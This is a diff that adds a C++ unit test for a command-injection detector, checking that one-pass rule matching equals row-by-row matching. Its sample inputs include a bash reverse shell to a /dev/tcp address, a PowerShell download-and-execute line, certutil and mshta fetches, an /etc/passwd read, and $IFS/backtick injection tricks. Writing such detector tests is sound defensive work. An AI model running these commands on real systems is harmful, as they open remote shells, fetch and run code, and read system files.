@@ -379,3 +379,34 @@ TEST(CMDVisitor, DeepNestingDoesNotExhaustTheStack) {
 
 }  // namespace
 }  // namespace quarn::analyzers
+
+namespace quarn::analyzers {
+namespace {
+
+// The rows are matched in one pass; the result must equal trying every row on its own.
+TEST(CMDFallbackRows, OnePassEqualsRowByRow) {
+  const std::string texts[] = {
+      "bash -i >& /dev/tcp/1.2.3.4/80 0>&1; $IFS ${IFS} `id` {cat,/etc/passwd}",
+      "powershell -EncodedCommand AAAA; IEX (New-Object Net.WebClient).DownloadString('x')",
+      "cmd /c whoami & certutil -urlcache -f http://x & mshta http://x",
+      "%0aid\ncat$@ x $@/ $'\\101'",
+      "```\n`id`",
+      "plain text",
+      "",
+  };
+  for (const auto& t : texts) {
+    std::vector<std::string> want;
+    bool fence = t.find("```") != std::string::npos;
+    for (const auto& rule : cmdFallbackRules) {
+      if (want.size() >= 16) break;
+      if (fence && rule.signal == "backtick") continue;
+      if (RE2::PartialMatch(t, **rule.pattern)) want.emplace_back(rule.signal);
+    }
+    std::vector<std::string> got;
+    for (const auto& e : collectCMDFallbackEvidence(t, "payload")) got.push_back(e.Signal);
+    EXPECT_EQ(got, want) << t;
+  }
+}
+
+}  // namespace
+}  // namespace quarn::analyzers
